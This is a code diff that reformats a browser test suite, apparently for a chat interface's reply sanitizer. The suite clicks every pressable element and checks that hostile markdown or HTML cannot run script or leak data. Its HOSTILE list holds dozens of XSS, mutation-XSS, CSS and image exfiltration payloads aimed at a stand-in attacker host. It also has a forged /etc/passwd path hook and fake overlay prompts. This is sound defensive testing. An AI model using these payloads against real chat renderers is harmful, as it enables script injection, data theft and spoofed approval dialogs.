@@ -55,11 +55,19 @@ async function draw(text: string, format: "markdown" | "html"): Promise<Outcome>
   );
   await page.waitForTimeout(150);
   // Press everything a user could press in the reply.
-  const pressable = page.locator(".cui-seg a, .cui-seg area, .cui-seg button, .cui-seg input, .cui-seg summary, .cui-seg label, .cui-seg svg a");
+  const pressable = page.locator(
+    ".cui-seg a, .cui-seg area, .cui-seg button, .cui-seg input, .cui-seg summary, .cui-seg label, .cui-seg svg a",
+  );
   const n = await pressable.count();
   for (let i = 0; i < n; i++) {
-    await pressable.nth(i).click({ force: true, timeout: 500 }).catch(() => {});
-    await pressable.nth(i).click({ force: true, button: "middle", timeout: 500 }).catch(() => {});
+    await pressable
+      .nth(i)
+      .click({ force: true, timeout: 500 })
+      .catch(() => {});
+    await pressable
+      .nth(i)
+      .click({ force: true, button: "middle", timeout: 500 })
+      .catch(() => {});
   }
   await page.waitForTimeout(150);
   const navigated = page.url() !== start;
@@ -70,13 +78,23 @@ async function draw(text: string, format: "markdown" | "html"): Promise<Outcome>
         const all = seg ? [...seg.querySelectorAll("*")] : [];
         return {
           ran: (window as any).__pwned === true,
-          handlers: all.flatMap((e) => [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${e.localName}@${a.name}`)),
-          tags: all.map((e) => e.localName).filter((t) => /^(script|iframe|frame|object|embed|form|style|base|meta|link|foreignobject|use|slot)$/i.test(t)),
+          handlers: all.flatMap((e) =>
+            [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${e.localName}@${a.name}`),
+          ),
+          tags: all
+            .map((e) => e.localName)
+            .filter((t) =>
+              /^(script|iframe|frame|object|embed|form|style|base|meta|link|foreignobject|use|slot)$/i.test(t),
+            ),
           hooks: all.flatMap((e) => [
             ...[...e.attributes].filter((a) => a.name.startsWith("data-")).map((a) => `${e.localName}@${a.name}`),
-            ...[...e.classList].filter((c) => /^(cui-|chat-|generated-)/.test(c) && c !== "cui-remote-media").map((c) => `${e.localName}.${c}`),
+            ...[...e.classList]
+              .filter((c) => /^(cui-|chat-|generated-)/.test(c) && c !== "cui-remote-media")
+              .map((c) => `${e.localName}.${c}`),
           ]),
-          overlays: all.filter((e) => getComputedStyle(e).position === "fixed" || e.matches(":popover-open, :modal")).map((e) => e.localName),
+          overlays: all
+            .filter((e) => getComputedStyle(e).position === "fixed" || e.matches(":popover-open, :modal"))
+            .map((e) => e.localName),
           html: seg?.innerHTML ?? "",
         };
       });
@@ -103,18 +121,34 @@ const HOSTILE: Array<[string, string, "markdown" | "html"]> = [
   ["data html link", `<a href="data:text/html,<script>${X}</script>">go</a>`, "html"],
   ["markdown data link", `[go](data:text/html;base64,PHNjcmlwdD4=)`, "markdown"],
   ["iframe", `<iframe src="https://${EVIL}/f" srcdoc="<script>${X}</script>"></iframe>`, "html"],
-  ["form", `<form action="https://${EVIL}/f" method="get"><input name="q" value="secret"><button>Send</button></form>`, "html"],
+  [
+    "form",
+    `<form action="https://${EVIL}/f" method="get"><input name="q" value="secret"><button>Send</button></form>`,
+    "html",
+  ],
   ["form button formaction", `<form><button formaction="https://${EVIL}/f">Send</button></form>`, "html"],
   ["meta refresh", `<meta http-equiv="refresh" content="0;url=https://${EVIL}/r">`, "html"],
   ["base href", `<base href="https://${EVIL}/"><img src="x.png">`, "html"],
   ["style import", `<style>@import url(https://${EVIL}/s.css); .cui-composer{display:none}</style>`, "html"],
-  ["style after prose", `Hello <style>@import url(https://${EVIL}/s.css); * { display: none }</style> there`, "markdown"],
+  [
+    "style after prose",
+    `Hello <style>@import url(https://${EVIL}/s.css); * { display: none }</style> there`,
+    "markdown",
+  ],
   ["svg style", `<svg><style>@import url("https://${EVIL}/s.css");</style></svg>`, "html"],
   ["css url", `<p style="background:url(https://${EVIL}/bg.png)">x</p>`, "html"],
   ["css escaped url", `<p style="background:u\\72l(https://${EVIL}/bg.png)">x</p>`, "html"],
   ["css image-set", `<p style="background-image:image-set('https://${EVIL}/s.png' 1x)">x</p>`, "html"],
-  ["svg cursor", `<svg width="50" height="50"><rect width="50" height="50" cursor="url(https://${EVIL}/c.png), auto" style="cursor:url('//${EVIL}/c2.png'), auto"/></svg>`, "html"],
-  ["table background", `<table background="https://${EVIL}/t.png"><tr><td background="//${EVIL}/d.png">x</td></tr></table>`, "html"],
+  [
+    "svg cursor",
+    `<svg width="50" height="50"><rect width="50" height="50" cursor="url(https://${EVIL}/c.png), auto" style="cursor:url('//${EVIL}/c2.png'), auto"/></svg>`,
+    "html",
+  ],
+  [
+    "table background",
+    `<table background="https://${EVIL}/t.png"><tr><td background="//${EVIL}/d.png">x</td></tr></table>`,
+    "html",
+  ],
   ["markdown remote image", `![x](https://${EVIL}/p.png?d=secret)`, "markdown"],
   ["remote image, schemeless", `![x](//${EVIL}/p.png)`, "markdown"],
   ["remote image, backslashes", `<img src="\\\\${EVIL}\\p.png">`, "html"],
@@ -131,22 +165,58 @@ const HOSTILE: Array<[string, string, "markdown" | "html"]> = [
   ["input image", `<input type="image" src="https://${EVIL}/i.png">`, "html"],
   ["svg image", `<svg><image href="https://${EVIL}/s.png" width="10" height="10"/></svg>`, "html"],
   ["svg xlink image", `<svg><image xlink:href="https://${EVIL}/s.png" width="10" height="10"/></svg>`, "html"],
-  ["svg feImage", `<svg><filter id="f"><feImage href="https://${EVIL}/f.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`, "html"],
-  ["svg external filter", `<svg><rect width="9" height="9" filter="url(https://${EVIL}/f.svg#f)" mask="url(//${EVIL}/m.svg#m)"/></svg>`, "html"],
-  ["svg link", `<svg width="50" height="50"><a href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`, "html"],
-  ["svg xlink link", `<svg width="50" height="50"><a xlink:href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`, "html"],
-  ["image map area", `<img src="a.png" usemap="#m" width="50" height="50"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://${EVIL}/n"></map>`, "html"],
+  [
+    "svg feImage",
+    `<svg><filter id="f"><feImage href="https://${EVIL}/f.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`,
+    "html",
+  ],
+  [
+    "svg external filter",
+    `<svg><rect width="9" height="9" filter="url(https://${EVIL}/f.svg#f)" mask="url(//${EVIL}/m.svg#m)"/></svg>`,
+    "html",
+  ],
+  [
+    "svg link",
+    `<svg width="50" height="50"><a href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`,
+    "html",
+  ],
+  [
+    "svg xlink link",
+    `<svg width="50" height="50"><a xlink:href="https://${EVIL}/n"><rect width="50" height="50"/></a></svg>`,
+    "html",
+  ],
+  [
+    "image map area",
+    `<img src="a.png" usemap="#m" width="50" height="50"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://${EVIL}/n"></map>`,
+    "html",
+  ],
   ["link target", `<a href="https://${EVIL}/n" target="_top">go</a>`, "html"],
-  ["forged hooks", `<span class="cui-image-download generated-image chat-turn" data-cui-image-url="x" data-cui-path="/etc/passwd" data-approval-id="1">x</span>`, "html"],
-  ["fixed overlay", `<div style="position:fixed;inset:0;z-index:99;background:#fff">Allow?</div><p style="POSITION : f\\69xed">x</p>`, "html"],
+  [
+    "forged hooks",
+    `<span class="cui-image-download generated-image chat-turn" data-cui-image-url="x" data-cui-path="/etc/passwd" data-approval-id="1">x</span>`,
+    "html",
+  ],
+  [
+    "fixed overlay",
+    `<div style="position:fixed;inset:0;z-index:99;background:#fff">Allow?</div><p style="POSITION : f\\69xed">x</p>`,
+    "html",
+  ],
   ["popover overlay", `<button popovertarget="p">open</button><div popover id="p">fake card</div>`, "html"],
-  ["modal dialog by command", `<button commandfor="d" command="show-modal">open</button><dialog id="d">fake card</dialog>`, "html"],
+  [
+    "modal dialog by command",
+    `<button commandfor="d" command="show-modal">open</button><dialog id="d">fake card</dialog>`,
+    "html",
+  ],
   ["mxss noscript", `<noscript><p title="</noscript><img src=x onerror=${X}>">`, "html"],
   ["mxss svg style", `<svg></p><style><a id="</style><img src=1 onerror=${X}>">`, "html"],
   ["mxss math", `<math><mtext><table><mglyph><style><img src=x onerror=${X}>`, "html"],
   ["mxss form nesting", `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${X}>`, "html"],
   ["template", `<template><img src=x onerror="${X}"></template>`, "html"],
-  ["markdown raw html", `Hello\n\n<img src=x onerror="${X}">\n\n<details open ontoggle="${X}"><summary>s</summary></details>`, "markdown"],
+  [
+    "markdown raw html",
+    `Hello\n\n<img src=x onerror="${X}">\n\n<details open ontoggle="${X}"><summary>s</summary></details>`,
+    "markdown",
+  ],
 ];
 
 describe("hostile reply text in Chromium", () => {
